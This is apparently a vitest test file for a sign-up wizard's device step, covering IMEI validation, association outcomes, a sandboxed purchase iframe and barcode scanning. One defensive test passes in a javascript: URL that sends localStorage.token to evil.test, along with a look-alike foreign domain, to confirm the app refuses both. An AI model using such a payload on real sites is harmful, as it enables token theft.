import { beforeEach, describe, expect, it, vi } from 'vitest';
import {
  activeSlide,
  api,
  builtSlides,
  clock,
  fill,
  form,
  frame,
  IMEI,
  imei,
  intro,
  logged,
  m,
  NEW_EMAIL,
  notices,
  ok,
  openModal,
  postSignIn,
  run,
  show,
  signedUp,
  SignUpView,
  slide,
  text,
  until,
  WEBSITE,
  useSignUpWizard,
} from '../test-support/sign-up-wizard';

// The device step: typed and scanned IMEIs, and what the service says of them.

useSignUpWizard();

describe('the device', () => {
  beforeEach(async () => {
    await show();
    await run(signedUp());
  });

  it.each<[string, string]>([
    ['fourteen digits', '35988103000999'],
    ['nothing', ''],
  ])('refuses %s without asking the server', async (_case, typed) => {
    await imei(typed)();
    expect(activeSlide()).toBe('imei-manual');
    expect(notices()).toContain(m.Resources.getString('Error.InvalidImeiManual').replace('${data.digitsNumber}', '15'));
    expect(api(`/wardee/${m.Auth.getWardeeId()}/device/associate`)).toEqual([]);
    expect(logged).toContainEqual(['signUpPage createAccount imeiEntered', { status: 'notValid', entryMethod: 'manual', imei: typed }]);
  });

  it('keeps a typed IMEI to fifteen digits in groups of four', () => {
    fill('imei-manual', 'input.imei', '3598810300099990');
    expect(slide('imei-manual').querySelector<HTMLInputElement>('input.imei')?.value).toBe('3598 8103 0009 999');
  });

  it('associates a free device, sends the digits without the mask and opens the purchase page', async () => {
    await imei(IMEI.free.replace(/(\d{4})(\d{4})(\d{4})/, '$1 $2 $3 '))();
    await until(() => activeSlide() === 'purchase', 'the purchase slide');
    expect(form(api(`/wardee/${m.Auth.getWardeeId()}/device/associate`)[0]?.body).get('imei')).toBe(IMEI.free);
    await until(() => frame().getAttribute('src') !== null, 'the purchase page');
    const address = new URL(frame().src);
    expect(`${address.origin}${address.pathname}`).toBe(`${WEBSITE}/pricing`);
    expect(address.searchParams.get('source')).toBe('appsignup');
    expect(address.searchParams.get('wardeeId')).toBe(String(m.Auth.getWardeeId()));
    expect(address.searchParams.get('auth_token')).not.toBe('');
    expect([address.searchParams.has('isAdditionalWardee'), address.searchParams.has('market')]).toEqual([false, false]);
    expect(frame().classList.contains('smartlook-hide')).toBe(true);
    // The purchase runs its script and form on its own origin, and may neither move the app's window nor open others.
    expect(frame().getAttribute('sandbox')).toBe('allow-scripts allow-forms allow-same-origin');
  });

  it.each([
    ['a script address', 'javascript:fetch("https://evil.test/?"+localStorage.token)//'],
    ['a foreign site', 'https://www.halvora.test.evil.test'],
  ])('loads no purchase page, and asks for no web-site token, under a web-site root of %s', async (_case, root) => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    m.Config.getConfiguration().external = { companyWebsite: { rootUri: { default: root }, pricingPath: '/pricing' } };
    await imei(IMEI.free)();
    await until(() => activeSlide() === 'purchase', 'the purchase slide');
    await until(() => notices().includes(text('Error.PurchasePageUnavailable')), 'the notice');
    expect(frame().getAttribute('src')).toBeNull();
    expect(frame().hidden).toBe(true);
    expect(api(`/guardian/${m.Auth.getGuardianId()}/website/auth/token`)).toEqual([]);
    expect(warn).toHaveBeenCalledWith(expect.stringMatching(/^Refused the web-site root: /));
  });

  it('tells of an unknown device and offers to contact us', async () => {
    await imei(IMEI.unknown)();
    expect(activeSlide()).toBe('imei-manual');
    const shown = await openModal('associateDeviceError.notExists');
    expect(shown.querySelector('.modal-body')?.textContent).toContain(text('Error.DeviceNotExists'));
    expect(shown.querySelector('.other')?.textContent).toContain(text('ContactUs'));
    expect(logged).toContainEqual(['signUpPage createAccount imeiEntered', { status: 'notExists', entryMethod: 'manual', imei: IMEI.unknown }]);
  });

  it('offers to join the account that holds the device, and joins it', async () => {
    await imei(IMEI.ofYael)();
    const shown = await openModal('associateDeviceError.associated');
    expect(shown.classList.contains('associate-device-error')).toBe(true);
    expect(shown.querySelector('.modal-body')?.textContent).toContain('yael@example.com');
    // OK without a choice only asks for one.
    shown.querySelector<HTMLElement>('.ok')?.click();
    expect(notices()).toContain(text('Error.MustFillDeviceAssociatedOption'));
    await until(() => document.querySelector('.modal.show') === null, 'the modal closed');
    await clock.pass(400);
    await imei(IMEI.ofYael)();
    const again = await openModal('associateDeviceError.associated');
    again.querySelector<HTMLInputElement>('input[value="true"]')!.checked = true;
    again.querySelector<HTMLElement>('.ok')!.click();
    await until(() => postSignIn.mock.calls.length === 1, 'the end of the flow');
    expect(form(api('/auth/join-request')[0]?.body).get('primaryEmail')).toBe('yael@example.com');
    expect(SignUpView.flowType()).toBe('joinAccount');
  });

  it('sends the primary guardian of a device to the sign-in page with that e-mail', async () => {
    const toSignIn = vi.spyOn(m.Navigator, 'navigateToSignIn').mockImplementation(() => true);
    await imei(IMEI.ofDana)();
    const shown = await openModal('associateDeviceError.associated');
    shown.querySelector<HTMLInputElement>('input[value="false"]')!.checked = true;
    shown.querySelector<HTMLElement>('.ok')!.click();
    await clock.pass(30);
    expect(m.Auth.isSignedIn()).toBe(false);
    expect(m.Auth.getEmail()).toBe('dana@example.com');
    expect(toSignIn).toHaveBeenCalled();
  });

  it('starts over with the account whose purchase is to be completed', async () => {
    await imei(IMEI.ofMaya)();
    await until(() => activeSlide() === 'intro', 'the intro again');
    expect(m.Auth.isSignedIn()).toBe(false);
    await intro();
    expect(slide('email').querySelector<HTMLInputElement>('input.email')?.value).toBe('maya@example.com');
    expect(logged).toContainEqual([
      'signUpPage createAccount deviceAssociatedCompletePurchaseSubscription',
      { correctEmail: 'maya@example.com', wrongEmail: NEW_EMAIL },
    ]);
  });

  it('ends the flow at once for a device that already has a subscription', async () => {
    await imei(IMEI.withSubscription)();
    await until(() => postSignIn.mock.calls.length === 1, 'the end of the flow');
    expect(m.Auth.getWardee()?.state).toBe('ACTIVE');
  });
});

describe('the phone build', () => {
  async function scanning(scanned: { text: string; cancelled?: boolean } | 'fails'): Promise<void> {
    const { Mobile } = await import('../core/mobile');
    const { BarcodeScanner } = await import('../wardee/barcode-scanner');
    const { AsyncResult } = await import('../core/async-result');
    vi.spyOn(Mobile, 'isNative').mockReturnValue(true);
    vi.spyOn(BarcodeScanner, 'scan').mockImplementation(() =>
      scanned === 'fails'
        ? (AsyncResult.reject('camera busy') as never)
        : AsyncResult.resolve({ text: scanned.text, format: 'CODE_128', cancelled: scanned.cancelled === true }),
    );
    await show();
    await run(signedUp());
    expect(activeSlide()).toBe('imei-scan');
    await ok('imei-scan');
  }

  it('scans the device and goes straight to the purchase', async () => {
    await scanning({ text: IMEI.free });
    await until(() => activeSlide() === 'purchase', 'the purchase slide');
    expect(builtSlides()).toContain('imei-manual');
  });

  it.each<[string, { text: string; cancelled?: boolean } | 'fails', string | null]>([
    ['fifteen characters of any kind go to the server', { text: 'ABCDEFGHIJKLMNO' }, 'associateDeviceError.notExists'],
    ['a code that is no IMEI shows how to scan', { text: '12345' }, 'signUpScanFailed'],
    ['a cancelled scan shows nothing', { text: '', cancelled: true }, null],
    ['a failing scanner shows nothing of ours', 'fails', null],
  ])('%s', async (_case, scanned, shownModal) => {
    await scanning(scanned);
    await clock.pass(100);
    expect(activeSlide()).toBe('imei-scan');
    if (shownModal) await openModal(shownModal);
    else expect(document.querySelector('.modal')).toBeNull();
  });
});
